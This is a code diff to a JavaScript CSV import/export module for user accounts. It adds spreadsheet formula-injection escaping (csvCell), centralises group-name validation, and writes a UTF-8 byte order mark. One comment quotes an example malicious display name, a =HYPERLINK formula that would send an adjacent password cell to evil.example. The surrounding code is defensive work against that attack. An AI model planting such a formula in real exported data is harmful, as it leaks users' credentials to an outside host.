@@ -2,14 +2,16 @@
 // groups separated by ";", an optional header line, fields quoted with '"'
 // when they hold a comma, a quote or a line break (RFC 4180). Each row comes
 // back with the problems that would make the server refuse it, so the
-// preview can flag them before anything is sent.
+// preview can flag them before anything is sent. And writing every CSV text
+// the page produces (csvCell, toCsv, csvFileText).
+
+import { groupNameProblem } from './group_name.js';
 
 const kHeader = ['username', 'display_name', 'email', 'groups'];
 // One address: a local part and a domain, without blanks, controls, angle
 // brackets or the other characters that would make it more than one.
 const kEmail = /^[^\s@<>()[\]\\,;:"\u0000-\u001f\u007f]+@[^\s@<>()[\]\\,;:"\u0000-\u001f\u007f]+$/;
 const kControl = /[\u0000-\u001f\u007f]/;
-const kGroupForbidden = /[,"[\]]/;
 
 // The records of a CSV text, each {line, fields} with line the 1-based line
 // it starts on.
@@ -87,9 +89,8 @@ export function userProblems(user) {
   if (!user.email) problems.push('e-mail is empty');
   else if (!kEmail.test(user.email)) problems.push('e-mail is not one address such as name@example.org');
   for (const group of user.groups) {
-    if (kGroupForbidden.test(group) || kControl.test(group)) {
-      problems.push(`group \u201c${group}\u201d may not hold , " [ ] or control characters`);
-    }
+    const problem = groupNameProblem(group);
+    if (problem) problems.push(problem);
   }
   return problems;
 }
@@ -117,11 +118,27 @@ export function usersFromCsv(text) {
   });
 }
 
-function csvField(value) {
-  return `"${String(value ?? '').replace(/"/g, '""')}"`;
+// A spreadsheet reads a cell that begins with one of these as a formula (or
+// a number): a display name such as =HYPERLINK("http://evil.example/?p="&D3)
+// next to the placeholder passwords would run as one.
+const kFormulaStart = /^[=+\-@\t\r]/;
+
+// One cell of every CSV text the page produces: a text that a spreadsheet
+// would take for a formula gets a leading apostrophe (shown as the text
+// itself), and every cell is quoted. The one place this rule lives.
+export function csvCell(value) {
+  let text = String(value ?? '');
+  if (kFormulaStart.test(text)) text = `'${text}`;
+  return `"${text.replace(/"/g, '""')}"`;
 }
 
-// A CSV text of rows of values, every field quoted, lines ended by CRLF.
+// A CSV text of rows of values, cells as csvCell writes them, lines ended by CRLF.
 export function toCsv(rows) {
-  return rows.map((row) => row.map(csvField).join(',')).join('\r\n') + '\r\n';
+  return rows.map((row) => row.map(csvCell).join(',')).join('\r\n') + '\r\n';
+}
+
+// A CSV file's text: toCsv after a UTF-8 byte order mark, without which
+// spreadsheets read the file in a legacy encoding and garble accented names.
+export function csvFileText(rows) {
+  return `\uFEFF${toCsv(rows)}`;
 }
